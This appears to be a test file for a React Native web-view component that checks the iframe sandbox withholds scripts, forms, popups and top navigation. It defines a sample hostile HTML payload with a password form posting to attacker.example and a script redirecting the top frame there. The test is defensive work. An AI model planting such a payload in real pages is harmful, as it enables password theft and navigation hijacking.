/*
 * Checks which rights the frame's sandbox grants, both as rendered and straight from
 * `frameSandbox`, for text turned into a page and for a real web address.
 */
import { render } from '@testing-library/react-native';

import { fixWebAddress } from '../../controls/web_address';
import { frameSandbox, WebPageView } from './web_page_view';

const HOSTILE =
  '<form action="https://attacker.example"><input type="password"></form><script>top.location="https://attacker.example"</script>';

describe('WebPageView', () => {
  // The first two cases expect no `allow-scripts`, which `frameSandbox` withholds only from
  // `data:` addresses; the https page gets it.
  it.each([
    ['a text from the cloud', fixWebAddress(HOSTILE), 'allow-same-origin'],
    ['an empty text', fixWebAddress(''), 'allow-same-origin'],
    ['a page of the web', 'https://m.lumeno-home.com/privacy', 'allow-same-origin allow-scripts'],
  ])('sandboxes the frame of %s', (_case, url, sandbox) => {
    const { UNSAFE_root } = render(<WebPageView url={url} headers={{}} />);
    const [frame] = UNSAFE_root.findAll((n: { type: unknown }) => n.type === 'iframe');
    expect((frame?.props as { sandbox?: string }).sandbox).toBe(sandbox);
    for (const right of ['allow-forms', 'allow-top-navigation', 'allow-popups']) {
      expect(frameSandbox(url)).not.toContain(right);
    }
  });
});
